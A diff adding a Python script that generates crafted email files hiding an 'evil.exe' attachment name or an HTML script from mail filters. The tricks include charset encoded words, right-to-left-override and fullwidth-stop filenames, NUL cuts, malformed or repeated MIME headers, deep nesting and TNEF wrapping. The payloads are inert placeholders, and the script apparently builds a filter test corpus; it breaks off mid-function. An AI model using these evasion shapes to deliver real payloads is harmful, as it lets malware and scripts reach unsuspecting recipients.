@@ -1,0 +1,782 @@
+#!/usr/bin/env python3
+"""Writes crafted mails that each hide a banned attachment name ("evil.exe") or an HTML script from a
+mail filter, in every shape that mail readers read differently.
+
+Usage: attack_mails.py OUTDIR
+
+Writes OUTDIR/<family>-<variant>-<where>.eml and OUTDIR/manifest.tsv, one line a mail:
+  file TAB family TAB hides TAB what
+where hides is "name" (a reader shows a name ending in .exe, as the recipient's system saves it) or
+"script" (a reader renders HTML that runs script). The output is the same at every run.
+
+Each mail is written as it is ("top"); most also inside another mail as one of its parts ("nested") and
+as an attached mail ("attached"), since a filter may read a shape at the top that it misses deeper down.
+"""
+import base64
+import binascii
+import os
+import sys
+import zlib
+
+CRLF = b"\r\n"
+EXE = b"MZ\x90\x00\x03\x00\x00\x00\x04\x00\x00\x00\xff\xff\x00\x00\xb8" + b"\x00" * 7 + b"evil payload"
+SCRIPT = "<script>evil()</script>"
+PAGE = "<html><head><title>t</title></head><body><p>Hello</p>" + SCRIPT + "</body></html>"
+HEAD = b"From: a@x.test\r\nTo: b@y.test\r\nSubject: s\r\nDate: Mon, 1 Jan 2024 00:00:00 +0000\r\nMIME-Version: 1.0\r\n"
+
+
+def b(text):
+    return text.encode("latin-1") if isinstance(text, str) else text
+
+
+def b64(data, width=76):
+    text = base64.b64encode(b(data))
+    return CRLF.join(text[i:i + width] for i in range(0, len(text), width)) + CRLF
+
+
+def part(headers, body):
+    """A MIME part (or a mail without the common fields): header lines, an empty line, the body."""
+    return b"".join(b(h) + CRLF for h in headers) + CRLF + b(body)
+
+
+def multipart(boundary, parts, subtype="mixed", header=None, preamble=b""):
+    head = header or 'Content-Type: multipart/%s; boundary="%s"' % (subtype, boundary)
+    body = preamble
+    for p in parts:
+        body += b"--" + b(boundary) + CRLF + p + CRLF
+    body += b"--" + b(boundary) + b"--" + CRLF
+    return part([head], body)
+
+
+TEXT = part(["Content-Type: text/plain; charset=us-ascii"], "Hello.\r\n")
+
+
+def mail(top):
+    return HEAD + top
+
+
+def with_attachment(attachment):
+    return mail(multipart("=_B", [TEXT, attachment]))
+
+
+def exe_part(headers):
+    return part(headers + ["Content-Transfer-Encoding: base64"], b64(EXE))
+
+
+def html_part(html, headers=None, encoding="7bit"):
+    headers = headers if headers is not None else ["Content-Type: text/html; charset=us-ascii"]
+    data = b(html)
+    if encoding == "base64":
+        return part(headers + ["Content-Transfer-Encoding: base64"], b64(data))
+    return part(headers + ["Content-Transfer-Encoding: " + encoding], data + CRLF)
+
+
+def html_mail(html_or_part):
+    p = html_or_part if isinstance(html_or_part, bytes) else html_part(html_or_part)
+    return mail(multipart("=_B", [part(["Content-Type: multipart/alternative; boundary=\"=_A\""],
+                                       b"--=_A\r\n" + TEXT + b"\r\n--=_A\r\n" + p + b"\r\n--=_A--\r\n")]))
+
+
+def named(disposition_value=None, type_value=None):
+    """Headers of an attachment whose name is given raw, in Content-Disposition or Content-Type."""
+    headers = ["Content-Type: application/octet-stream" + ("; " + type_value if type_value else "")]
+    if disposition_value:
+        headers.append("Content-Disposition: attachment; " + disposition_value)
+    return headers
+
+
+def pct(data):
+    return "".join("%%%02X" % c for c in data)
+
+
+def q_word(data):
+    return "".join(chr(c) if chr(c).isalnum() else "=%02X" % c for c in data)
+
+
+class Corpus:
+    def __init__(self, out):
+        self.out = out
+        self.rows = []
+        self.names = set()
+
+    def add(self, family, variant, hides, what, data, wrap=True):
+        forms = [("top", data)]
+        if wrap:
+            forms += [("nested", nested(data)), ("attached", attached(data))]
+        for where, bytes_ in forms:
+            name = "%s-%s-%s.eml" % (family, variant, where)
+            if name in self.names:
+                raise ValueError("two mails named " + name)
+            self.names.add(name)
+            with open(os.path.join(self.out, name), "wb") as f:
+                f.write(bytes_)
+            shown = "".join(c if " " <= c < "\x7f" else "\\x%02x" % ord(c) for c in what)
+            self.rows.append((name, family, hides, "%s (%s)" % (shown, where)))
+
+    def finish(self):
+        with open(os.path.join(self.out, "manifest.tsv"), "w") as f:
+            for row in self.rows:
+                f.write("\t".join(row) + "\n")
+
+
+def nested(data):
+    """The mail as the second part of another: its fields become the part's header."""
+    return mail(multipart("=_O", [TEXT, data.split(b"MIME-Version: 1.0\r\n", 1)[-1]]))
+
+
+def attached(data):
+    return mail(multipart("=_O", [TEXT, part(["Content-Type: message/rfc822",
+                                              'Content-Disposition: attachment; filename="fwd.eml"'], data)]))
+
+
+# 1. Names and HTML in charsets whose bytes do not keep ASCII as ASCII, or hide it behind shifts.
+NAME_CHARSETS = [
+    ("utf-16", "evil.exe".encode("utf-16")),
+    ("utf-16", "evil.exe".encode("utf-16-be"), "utf-16-no-bom"),  # big-endian by RFC 2781
+    ("utf-16le", "evil.exe".encode("utf-16-le")),
+    ("UTF-16BE", "evil.exe".encode("utf-16-be")),
+    ("utf-32", "evil.exe".encode("utf-32")),
+    ("utf-32le", "evil.exe".encode("utf-32-le")),
+    ("utf-32be", "evil.exe".encode("utf-32-be")),
+    ("ucs-2", "evil.exe".encode("utf-16-be")),
+    ("ucs-4", "evil.exe".encode("utf-32-be")),
+    ("utf-7", b"evil.+AGUAeABl-"),
+    ("iso-2022-jp", b"evil.\x1b$B\x1b(Bexe"),
+    ("iso-2022-jp-2", b"evil.\x1b$B\x1b(Bexe"),
+    ("iso-2022-kr", b"\x1b$)Cevil.\x0e\x0fexe"),
+    ("iso-2022-cn", b"\x1b$)Aevil.\x0e\x0fexe"),
+    ("hz-gb-2312", b"evil.~{~}exe"),
+    ("ibm037", "evil.exe".encode("cp037")),
+    ("ibm500", "evil.exe".encode("cp500")),
+    ("ibm1026", "evil.exe".encode("cp1026")),
+    ("ibm273", "evil.exe".encode("cp273")),
+    ("cp875", "evil.exe".encode("cp875")),
+    ("ibm424", "evil.exe".encode("cp424")),
+    ("x-unknown-charset", b"evil.exe"),
+]
+
+
+def charsets(c):
+    for entry in NAME_CHARSETS:
+        label, data = entry[:2]
+        v = entry[2] if len(entry) > 2 else label.lower()
+        b_word = "=?%s?B?%s?=" % (label, base64.b64encode(data).decode())
+        q = "=?%s?Q?%s?=" % (label, q_word(data))
+        c.add("charset-name", v + "-word-b-filename", "name", "encoded word (B) in filename",
+              with_attachment(exe_part(named('filename="%s"' % b_word))))
+        c.add("charset-name", v + "-word-q-name", "name", "encoded word (Q) in name",
+              with_attachment(exe_part(named(type_value='name="%s"' % q))), wrap=False)
+        c.add("charset-name", v + "-rfc2231-filename", "name", "RFC 2231 filename*",
+              with_attachment(exe_part(named("filename*=%s''%s" % (label, pct(data))))), wrap=False)
+        c.add("charset-name", v + "-rfc2231-name", "name", "RFC 2231 name* with a language",
+              with_attachment(exe_part(named(type_value="name*=%s'en'%s" % (label, pct(data))))), wrap=False)
+    # A language in an encoded word (RFC 2231 section 5).
+    data = "evil.exe".encode("utf-16-le")
+    c.add("charset-name", "utf-16le-word-language", "name", "encoded word with a language",
+          with_attachment(exe_part(named('filename="=?utf-16le*en?B?%s?="' % base64.b64encode(data).decode()))))
+
+
+HTML_CHARSETS = [
+    ("utf-16", PAGE.encode("utf-16")),
+    ("utf-16le", PAGE.encode("utf-16-le")),
+    ("utf-16be", PAGE.encode("utf-16-be")),
+    ("utf-32", PAGE.encode("utf-32")),
+    ("utf-32le", PAGE.encode("utf-32-le")),
+    ("utf-7", PAGE.encode("utf-7")),
+    ("iso-2022-jp", PAGE.replace("<script>", "<scr\x1b$B\x1b(Bipt>").encode("latin-1")),
+    ("iso-2022-kr", ("\x1b$)C" + PAGE.replace("<script>", "<scr\x0e\x0fipt>")).encode("latin-1")),
+    ("hz-gb-2312", PAGE.replace("<script>", "<scr~{~}ipt>").encode("latin-1")),
+    ("ibm037", PAGE.encode("cp037")),
+    ("ibm500", PAGE.encode("cp500")),
+]
+
+
+def html_charsets(c):
+    for label, data in HTML_CHARSETS:
+        v = label.lower()
+        c.add("charset-html", v + "-body", "script", "HTML text in " + label,
+              html_mail(html_part(data, ["Content-Type: text/html; charset=" + label], "base64")))
+        c.add("charset-html", v + "-attachment", "script", "HTML attachment in " + label,
+              with_attachment(html_part(data, ['Content-Type: text/html; charset="%s"; name="page.html"' % label,
+                                               'Content-Disposition: attachment; filename="page.html"'], "base64")),
+              wrap=False)
+    # A byte-order mark decides a browser's reading over any declared charset.
+    for label, data in [("none", b"\xff\xfe" + PAGE.encode("utf-16-le")),
+                        ("iso-8859-1", b"\xff\xfe" + PAGE.encode("utf-16-le")),
+                        ("us-ascii", b"\xfe\xff" + PAGE.encode("utf-16-be"))]:
+        type_ = "Content-Type: text/html" + ("" if label == "none" else "; charset=" + label)
+        c.add("charset-html", "bom-utf16-declared-" + label, "script", "UTF-16 with a byte-order mark, declared " + label,
+              html_mail(html_part(data, [type_], "base64")))
+
+
+# 2. Names as the recipient's system saves them.
+SAVED = [
+    ("trailing-dot", 'filename="evil.exe."'),
+    ("trailing-dots", 'filename="evil.exe..."'),
+    ("trailing-blank", 'filename="evil.exe "'),
+    ("trailing-dots-blanks", 'filename="evil.exe . . "'),
+    ("trailing-tab", "filename*=utf-8''evil.exe%09"),
+    ("nul-cut", "filename*=utf-8''evil.exe%00.txt"),
+    ("nul-cut-word", 'filename="=?utf-8?Q?evil.exe=00.txt?="'),
+    ("control-01-cut", "filename*=utf-8''evil.exe%01.txt"),
+    ("control-lf-cut", "filename*=utf-8''evil.exe%0A.txt"),
+    ("control-cr-cut", "filename*=utf-8''evil.exe%0D.txt"),
+    ("control-1f-cut", "filename*=utf-8''evil.exe%1F.txt"),
+    ("control-del-cut", "filename*=utf-8''evil.exe%7F.txt"),
+    ("control-c1-cut", "filename*=utf-8''evil.exe%C2%85.txt"),
+    ("one-dot-leader", "filename*=utf-8''evil%E2%80%A4exe"),
+    ("fullwidth-stop", "filename*=utf-8''evil%EF%BC%8Eexe"),
+    ("small-stop", "filename*=utf-8''evil%EF%B9%92exe"),
+    ("ideographic-stop", "filename*=utf-8''evil%E3%80%82exe"),
+    ("halfwidth-ideographic-stop", "filename*=utf-8''evil%EF%BD%A1exe"),
+    ("rtl-override-inside", "filename*=utf-8''evil.e%E2%80%AExe"),
+    ("rtl-override-after-dot", "filename*=utf-8''evil.%E2%80%AEexe"),
+    ("rtl-override-disguise", "filename*=utf-8''evil%E2%80%AEgpj.exe"),
+    ("trailing-nbsp", "filename*=utf-8''evil.exe%C2%A0"),
+    ("trailing-ideographic-space", "filename*=utf-8''evil.exe%E3%80%80"),
+    ("trailing-zero-width-space", "filename*=utf-8''evil.exe%E2%80%8B"),
+    ("trailing-bom", "filename*=utf-8''evil.exe%EF%BB%BF"),
+    ("trailing-word-joiner", "filename*=utf-8''evil.exe%E2%81%A0"),
+    ("trailing-dot-in-name", 'name="evil.exe."'),
+]
+
+
+def saved_names(c):
+    for variant, value in SAVED:
+        headers = named(type_value=value) if value.startswith("name") else named(value)
+        c.add("saved-name", variant, "name", "name " + value, with_attachment(exe_part(headers)),
+              wrap=variant in ("trailing-dot", "nul-cut", "one-dot-leader", "rtl-override-inside"))
+    for variant, name in [("trailing-dot", '"page.html."'), ("trailing-blank", '"page.htm "'),
+                          ("nul-cut", "*=utf-8''page.html%00.txt"), ("fullwidth-stop", "*=utf-8''page%EF%BC%8Ehtml")]:
+        c.add("saved-name", "html-attachment-" + variant, "script", "HTML attachment named " + name,
+              with_attachment(html_part(PAGE, ["Content-Type: application/octet-stream",
+                                               "Content-Disposition: attachment; filename" + ("=" if name[0] == '"' else "") + name])))
+
+
+# 3. RFC 2231 continuations as lenient readers join them.
+CONTINUATIONS = [
+    ("plain", 'filename*0="evil"; filename*1=".exe"'),
+    ("leading-zeros", 'filename*00="evil"; filename*01=".exe"'),
+    ("gap", 'filename*0="evil"; filename*2=".exe"'),
+    ("missing-first", 'filename*1="evil"; filename*2=".exe"'),
+    ("reverse-order", 'filename*1=".exe"; filename*0="evil"'),
+    ("numeric-order", 'filename*0="ev"; filename*10=".exe"; filename*2="il"'),
+    ("encoded-sections", "filename*0*=utf-8''evil; filename*1*=%2Eexe"),
+    ("encoded-then-plain", "filename*0*=utf-8''evil; filename*1=.exe"),
+    ("beside-plain-name", 'filename="harmless.txt"; filename*0="evil"; filename*1=".exe"'),
+    ("beside-extended", "filename*=utf-8''harmless.txt; filename*0=\"evil\"; filename*1=\".exe\""),
+    ("first-encoded-missing", "filename*1*=utf-8''evil; filename*2=.exe"),
+    ("only-high-section", 'filename*7="evil.exe"'),
+]
+
+
+def continuations(c):
+    for variant, value in CONTINUATIONS:
+        c.add("rfc2231", variant + "-filename", "name", value, with_attachment(exe_part(named(value))),
+              wrap=variant in ("leading-zeros", "gap", "missing-first"))
+        in_name = value.replace("filename", "name")
+        c.add("rfc2231", variant + "-name", "name", in_name, with_attachment(exe_part(named(type_value=in_name))),
+              wrap=False)
+
+
+# 4. Attached mails of every type.
+INNER_NAME = with_attachment(exe_part(named('filename="evil.exe"')))
+INNER_SCRIPT = html_mail(PAGE)
+
+
+def attached_mail_types(c):
+    types = [
+        ("global", ["Content-Type: message/global"]),
+        ("news", ["Content-Type: message/news"]),
+        ("partial-whole", ['Content-Type: message/partial; id="p1@x.test"; number=1; total=1']),
+        ("partial-upper", ['Content-Type: MESSAGE/PARTIAL; number="1"; total="1"; id="p2@x.test"']),
+        ("rfc822-comment", ["Content-Type: message/rfc822 (forwarded)"]),
+        ("rfc822-params", ["Content-Type: message/rfc822; x-mac-type=0"]),
+        ("global-named", ['Content-Type: message/global; name="fwd.u8msg"']),
+    ]
+    for variant, headers in types:
+        for hides, inner in (("name", INNER_NAME), ("script", INNER_SCRIPT)):
+            c.add("attached-type", variant + "-" + hides, hides, headers[0],
+                  mail(multipart("=_B", [TEXT, part(headers, inner)])), wrap=hides == "name")
+    # A digest's parts default to message/rfc822.
+    for hides, inner in (("name", INNER_NAME), ("script", INNER_SCRIPT)):
+        digest = multipart("=_D", [part([], inner), part([], mail(TEXT))], "digest")
+        c.add("attached-type", "digest-default-" + hides, hides, "multipart/digest part without Content-Type",
+              mail(multipart("=_B", [TEXT, digest])))
+        c.add("attached-type", "digest-top-" + hides, hides, "a mail that is a multipart/digest",
+              mail(multipart("=_D", [part([], inner)], "digest")), wrap=False)
+    # Encoded, which RFC 2046 forbids and some readers decode.
+    for variant, enc, body in (("base64", "base64", b64(INNER_NAME)),
+                               ("quoted-printable", "quoted-printable", binascii.b2a_qp(INNER_NAME))):
+        c.add("attached-type", "rfc822-" + variant, "name", "message/rfc822 in " + enc,
+              mail(multipart("=_B", [TEXT, part(["Content-Type: message/rfc822",
+                                                 "Content-Transfer-Encoding: " + enc], body)])))
+    c.add("attached-type", "global-base64", "name", "message/global in base64 (RFC 6532 allows it)",
+          mail(multipart("=_B", [TEXT, part(["Content-Type: message/global", "Content-Transfer-Encoding: base64"],
+                                            b64(INNER_NAME))])))
+
+
+# 5. Repeated structural fields (Python reads the first, GMime the last).
+def repeated_fields(c):
+    exe = b64(EXE)
+    cases = [
+        ("type-plain-then-named", "name",
+         part(["Content-Type: text/plain", 'Content-Type: application/octet-stream; name="evil.exe"',
+               "Content-Transfer-Encoding: base64"], exe)),
+        ("type-named-then-plain", "name",
+         part(['Content-Type: application/octet-stream; name="evil.exe"', "Content-Type: text/plain",
+               "Content-Transfer-Encoding: base64"], exe)),
+        ("disposition-inline-then-named", "name",
+         part(["Content-Type: application/octet-stream", "Content-Disposition: inline",
+               'Content-Disposition: attachment; filename="evil.exe"', "Content-Transfer-Encoding: base64"], exe)),
+        ("disposition-two-names", "name",
+         part(["Content-Type: application/octet-stream", 'Content-Disposition: attachment; filename="harmless.txt"',
+               'Content-Disposition: attachment; filename="evil.exe"', "Content-Transfer-Encoding: base64"], exe)),
+        ("type-plain-then-html", "script",
+         part(["Content-Type: text/plain", "Content-Type: text/html"], PAGE + "\r\n")),
+        ("type-html-then-plain", "script",
+         part(["Content-Type: text/html", "Content-Type: text/plain"], PAGE + "\r\n")),
+        ("encoding-7bit-then-base64", "script",
+         part(["Content-Type: text/html", "Content-Transfer-Encoding: 7bit", "Content-Transfer-Encoding: base64"],
+              b64(PAGE))),
+        ("encoding-base64-then-7bit", "script",
+         part(["Content-Type: text/html", "Content-Transfer-Encoding: base64", "Content-Transfer-Encoding: 7bit"],
+              b64(PAGE))),
+        ("encoding-qp-then-base64", "script",
+         part(["Content-Type: text/html", "Content-Transfer-Encoding: quoted-printable",
+               "Content-Transfer-Encoding: base64"], b64(PAGE))),
+    ]
+    for variant, hides, p in cases:
+        c.add("repeated-field", variant, hides, variant, mail(multipart("=_B", [TEXT, p])))
+    # Two boundary parameters: the parts behind the second hide the name.
+    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
+    for variant, value in (("boundary-first-unused", 'boundary="=_F"; boundary="=_S"'),
+                           ("boundary-second-unused", 'boundary="=_S"; boundary="=_F"'),
+                           ("boundary-plain-and-extended", "boundary=\"=_F\"; boundary*=''=_S")):
+        c.add("repeated-field", variant, "name", value,
+              mail(part(["Content-Type: multipart/mixed; " + value], b"--=_F\r\n" + TEXT + b"\r\n" + inner + b"--=_F--\r\n")))
+    for variant, fields in (("two-types-top", ["Content-Type: text/plain", 'Content-Type: multipart/mixed; boundary="=_S"']),
+                            ("two-types-top-reversed", ['Content-Type: multipart/mixed; boundary="=_S"', "Content-Type: text/plain"])):
+        c.add("repeated-field", variant, "name", " / ".join(fields), mail(part(fields, inner)))
+
+
+# 6. Field names with blanks before the colon.
+def blank_before_colon(c):
+    exe = b64(EXE)
+    for variant, name in (("space", "Content-Disposition :"), ("spaces", "Content-Disposition   :"),
+                          ("tab", "Content-Disposition\t:")):
+        c.add("blank-colon", "disposition-" + variant, "name", repr(name),
+              mail(multipart("=_B", [TEXT, part(["Content-Type: application/octet-stream",
+                                                 name + ' attachment; filename="evil.exe"',
+                                                 "Content-Transfer-Encoding: base64"], exe)])))
+    c.add("blank-colon", "type-name", "name", "Content-Type : with a name",
+          mail(multipart("=_B", [TEXT, part(['Content-Type : application/octet-stream; name="evil.exe"',
+                                             "Content-Transfer-Encoding: base64"], exe)])))
+    c.add("blank-colon", "type-html", "script", "Content-Type : text/html",
+          mail(multipart("=_B", [TEXT, part(["Content-Type : text/html"], PAGE + "\r\n")])))
+    c.add("blank-colon", "encoding-base64", "script", "Content-Transfer-Encoding : base64",
+          mail(multipart("=_B", [TEXT, part(["Content-Type: text/html", "Content-Transfer-Encoding : base64"],
+                                            b64(PAGE))])))
+    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
+    c.add("blank-colon", "top-multipart", "name", "Content-Type : multipart/mixed at the top",
+          mail(part(['Content-Type\t: multipart/mixed; boundary="=_S"'], inner)))
+
+
+# 7. Transfer encodings with comments, quotes, letter case and blanks.
+def encodings(c):
+    for variant, value in (("comment", "base64 (encoded)"), ("comment-first", "(encoded) base64"),
+                           ("quoted", '"base64"'), ("upper", "BASE64"), ("mixed-case", "bAsE64"),
+                           ("tab", "base64\t"), ("leading-blank", "  base64"), ("semicolon", "base64;"),
+                           ("folded", "\r\n base64")):
+        c.add("encoding", "base64-" + variant, "script", "Content-Transfer-Encoding: " + repr(value),
+              html_mail(part(["Content-Type: text/html", "Content-Transfer-Encoding: " + value], b64(PAGE))),
+              wrap=variant in ("comment", "quoted"))
+    qp = PAGE.replace("<script>", "<scr=69pt>").replace("evil()", "=65vil()")
+    for variant, value in (("comment", "quoted-printable (x)"), ("quoted", '"quoted-printable"'),
+                           ("upper", "QUOTED-PRINTABLE")):
+        c.add("encoding", "qp-" + variant, "script", "Content-Transfer-Encoding: " + repr(value),
+              html_mail(part(["Content-Type: text/html", "Content-Transfer-Encoding: " + value], qp + "\r\n")),
+              wrap=variant == "comment")
+    c.add("encoding", "base64-comment-attached-mail", "name", "an attached mail in base64 (comment)",
+          mail(multipart("=_B", [TEXT, part(["Content-Type: message/rfc822", "Content-Transfer-Encoding: base64 (x)"],
+                                            b64(INNER_NAME))])), wrap=False)
+
+
+# 8. Header lines ended by a bare CR.
+def bare_cr(c):
+    exe = b64(EXE)
+    c.add("bare-cr", "part-disposition", "name", "a field behind a bare CR in a part's header",
+          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\rContent-Disposition: attachment; "
+                                       b'filename="evil.exe"\r\nContent-Transfer-Encoding: base64\r\n\r\n' + exe])))
+    c.add("bare-cr", "part-type-html", "script", "Content-Type: text/html behind a bare CR",
+          mail(multipart("=_B", [TEXT, b"X-Note: a\rContent-Type: text/html\r\n\r\n" + b(PAGE) + CRLF])))
+    c.add("bare-cr", "part-encoding", "script", "Content-Transfer-Encoding behind a bare CR",
+          mail(multipart("=_B", [TEXT, b"Content-Type: text/html\rContent-Transfer-Encoding: base64\r\n\r\n" + b64(PAGE)])))
+    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
+    c.add("bare-cr", "top-type", "name", "the mail's Content-Type behind a bare CR",
+          mail(b'X-Note: a\rContent-Type: multipart/mixed; boundary="=_S"\r\n\r\n' + inner))
+    c.add("bare-cr", "all-cr", "name", "every header line ended by a bare CR",
+          HEAD.replace(CRLF, b"\r") + b'Content-Type: multipart/mixed; boundary="=_S"\r\r' + inner.replace(CRLF, b"\r"))
+    c.add("bare-cr", "cr-cr-lf", "name", "header lines ended by CR CR LF",
+          mail(multipart("=_B", [TEXT, b"Content-Type: application/octet-stream\r\r\nContent-Disposition: attachment; "
+                                       b'filename="evil.exe"\r\r\nContent-Transfer-Encoding: base64\r\n\r\n' + exe])))
+
+
+# 9. Empty boundary.
+def empty_boundary(c):
+    for variant, value in (("quoted", 'boundary=""'), ("bare", "boundary="), ("extended", "boundary*=''")):
+        body = b"--\r\n" + TEXT + b"\r\n--\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n----\r\n"
+        c.add("empty-boundary", variant + "-name", "name", value,
+              mail(part(["Content-Type: multipart/mixed; " + value], body)))
+        body = b"--\r\n" + TEXT + b"\r\n--\r\n" + html_part(PAGE) + b"\r\n----\r\n"
+        c.add("empty-boundary", variant + "-script", "script", value,
+              mail(part(["Content-Type: multipart/mixed; " + value], body)), wrap=variant == "quoted")
+
+
+# 10. XHTML.
+def xhtml(c):
+    doc = '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body><p>a</p>' + SCRIPT + "</body></html>"
+    c.add("xhtml", "body", "script", "application/xhtml+xml text",
+          html_mail(html_part(doc, ["Content-Type: application/xhtml+xml"])))
+    c.add("xhtml", "attachment-named", "script", "a .xhtml attachment",
+          with_attachment(html_part(doc, ["Content-Type: application/octet-stream",
+                                          'Content-Disposition: attachment; filename="page.xhtml"'])))
+    c.add("xhtml", "attachment-unnamed", "script", "an application/xhtml+xml attachment without a name",
+          with_attachment(html_part(doc, ["Content-Type: application/xhtml+xml", "Content-Disposition: attachment"])),
+          wrap=False)
+    c.add("xhtml", "body-base64", "script", "application/xhtml+xml in base64",
+          html_mail(html_part(doc, ["Content-Type: application/xhtml+xml; charset=utf-8"], "base64")), wrap=False)
+
+
+# 11. Past the nesting limit, and very many parts.
+def nesting(depth, leaf):
+    body = leaf
+    for level in range(depth, 0, -1):
+        bnd = "=_L%d" % level
+        body = part(['Content-Type: multipart/mixed; boundary="%s"' % bnd],
+                    b"--" + b(bnd) + CRLF + body + CRLF + b"--" + b(bnd) + b"--" + CRLF)
+    return mail(body)
+
+
+def limits(c):
+    leaf = exe_part(named('filename="evil.exe"'))
+    for depth in (99, 100, 101, 102, 150, 1000, 3000):
+        c.add("limits", "depth-%d" % depth, "name", "evil.exe %d multipart levels down" % depth,
+              nesting(depth, leaf), wrap=depth in (101, 150))
+    html = html_part(PAGE)
+    c.add("limits", "depth-101-script", "script", "a script 101 levels down", nesting(101, html), wrap=False)
+    inner = INNER_NAME
+    for depth in (11, 12, 30):
+        m = inner
+        for _ in range(depth):
+            m = attached(m)
+        c.add("limits", "attached-%d" % depth, "name", "evil.exe in a mail attached %d times over" % depth, m,
+              wrap=False)
+    empty = b"--=_B\r\n\r\nx\r\n"
+    many = b"--=_B\r\n" + TEXT + CRLF + empty * 100050 + b"--=_B\r\n" + exe_part(named('filename="evil.exe"')) \
+        + b"\r\n--=_B--\r\n"
+    c.add("limits", "parts-100050", "name", "evil.exe behind 100,050 tiny parts",
+          mail(part(['Content-Type: multipart/mixed; boundary="=_B"'], many)), wrap=False)
+
+
+# 12 and 15. TNEF, by name, by type and by content.
+def tnef_attr(level, ident, type_, data):
+    return bytes([level]) + ident.to_bytes(2, "little") + type_.to_bytes(2, "little") + \
+        len(data).to_bytes(4, "little") + data + (sum(data) & 0xFFFF).to_bytes(2, "little")
+
+
+def mapi_string(prop_id, text, unicode=False):
+    data = text.encode("utf-16-le") + b"\0\0" if unicode else text.encode("latin-1") + b"\0"
+    type_ = 0x001F if unicode else 0x001E
+    return type_.to_bytes(2, "little") + prop_id.to_bytes(2, "little") + (1).to_bytes(4, "little") + \
+        len(data).to_bytes(4, "little") + data + b"\0" * ((4 - len(data) % 4) % 4)
+
+
+def tnef(files):
+    """A TNEF stream with the given files: (title, bytes, long file name or None)."""
+    out = (0x223E9F78).to_bytes(4, "little") + (1).to_bytes(2, "little")
+    out += tnef_attr(1, 0x9006, 0x0008, (0x00010000).to_bytes(4, "little"))
+    out += tnef_attr(1, 0x9007, 0x0006, (1252).to_bytes(4, "little") + b"\0\0\0\0")
+    out += tnef_attr(1, 0x8008, 0x0007, b"IPM.Microsoft Mail.Note\0")
+    for title, data, long_name in files:
+        rend = (1).to_bytes(2, "little") + b"\xff\xff\xff\xff" + b"\0\0\0\0" + (1).to_bytes(4, "little")
+        out += tnef_attr(2, 0x9002, 0x0006, rend)
+        out += tnef_attr(2, 0x8010, 0x0001, title.encode("latin-1") + b"\0")
+        out += tnef_attr(2, 0x800F, 0x0006, data)
+        if long_name:
+            props = (1).to_bytes(4, "little") + mapi_string(0x3707, long_name, unicode=True)
+            out += tnef_attr(2, 0x9005, 0x0006, props)
+    return out
+
+
+def containers(c):
+    evil = tnef([("evil.exe", EXE, None)])
+    for variant, headers in (("ms-tnef", ["Content-Type: application/ms-tnef"]),
+                             ("vnd-ms-tnef", ['Content-Type: application/vnd.ms-tnef; name="winmail.dat"']),
+                             ("winmail-by-name", ['Content-Type: application/octet-stream; name="winmail.dat"']),
+                             ("winmail-upper", ["Content-Type: application/octet-stream",
+                                                'Content-Disposition: attachment; filename="WINMAIL.DAT"']),
+                             ("by-content-gif", ['Content-Type: image/gif; name="logo.gif"']),
+                             ("by-content-bin", ['Content-Type: application/octet-stream; name="data.bin"'])):
+        family = "tnef-content" if variant.startswith("by-content") else "tnef-name"
+        c.add(family, variant, "name", "evil.exe inside TNEF (%s)" % headers[-1],
+              with_attachment(part(headers + ["Content-Transfer-Encoding: base64"], b64(evil))),
+              wrap=variant in ("ms-tnef", "by-content-bin"))
+    long_named = tnef([("EVIL~1.TXT", EXE, "evil.exe")])
+    c.add("tnef-name", "long-file-name", "name", "a long file name evil.exe behind the title EVIL~1.TXT",
+          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
+                               b64(long_named))))
+    chained = tnef([("fwd.eml", INNER_NAME, None)])
+    c.add("tnef-name", "mail-inside", "name", "an attached mail inside TNEF that carries evil.exe",
+          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
+                               b64(chained))))
+    page = tnef([("page.html", b(PAGE), None)])
+    c.add("tnef-name", "html-inside", "script", "an HTML page inside TNEF",
+          with_attachment(part(["Content-Type: application/ms-tnef", "Content-Transfer-Encoding: base64"],
+                               b64(page))), wrap=False)
+
+
+# 13. Files encoded inside text bodies.
+def uuencode(name, data, mode="644"):
+    lines = [b"begin %s %s" % (b(mode), b(name))]
+    for i in range(0, len(data), 45):
+        lines.append(binascii.b2a_uu(data[i:i + 45]).rstrip(b"\n"))
+    return CRLF.join(lines + [b"`", b"end"]) + CRLF
+
+
+def yenc(name, data, part_number=None):
+    encoded = bytearray()
+    for byte in data:
+        v = (byte + 42) % 256
+        if v in (0, 10, 13, 61):
+            encoded += bytes([61, (v + 64) % 256])
+        else:
+            encoded.append(v)
+    lines = [bytes(encoded[i:i + 128]) for i in range(0, len(encoded), 128)]
+    crc = "%08x" % (zlib.crc32(data) & 0xFFFFFFFF)
+    if part_number:
+        head = [b"=ybegin part=1 total=1 line=128 size=%d name=%s" % (len(data), b(name)),
+                b"=ypart begin=1 end=%d" % len(data)]
+        tail = b"=yend size=%d part=1 pcrc32=%s crc32=%s" % (len(data), b(crc), b(crc))
+    else:
+        head = [b"=ybegin line=128 size=%d name=%s" % (len(data), b(name))]
+        tail = b"=yend size=%d crc32=%s" % (len(data), b(crc))
+    return CRLF.join(head + lines + [tail]) + CRLF
+
+
+BINHEX = b"!\"#$%&'()*+,-012345689@ABCDEFGHIJKLMNPQRSTUVXYZ[`abcdefhijklmpqr"
+
+
+def binhex(name, data):
+    def crc(chunk):
+        return binascii.crc_hqx(chunk + b"\0\0", 0).to_bytes(2, "big")
+
+    header = bytes([len(name)]) + b(name) + b"\0" + b"APPL" + b"????" + b"\0\0" + \
+        len(data).to_bytes(4, "big") + (0).to_bytes(4, "big")
+    raw = header + crc(header) + data + crc(data) + crc(b"")
+    rle = bytearray()
+    for byte in raw:
+        rle += b"\x90\x00" if byte == 0x90 else bytes([byte])
+    bits = "".join("{:08b}".format(x) for x in rle)
+    bits += "0" * ((6 - len(bits) % 6) % 6)
+    text = bytes(BINHEX[int(bits[i:i + 6], 2)] for i in range(0, len(bits), 6))
+    text = b":" + text + b":"
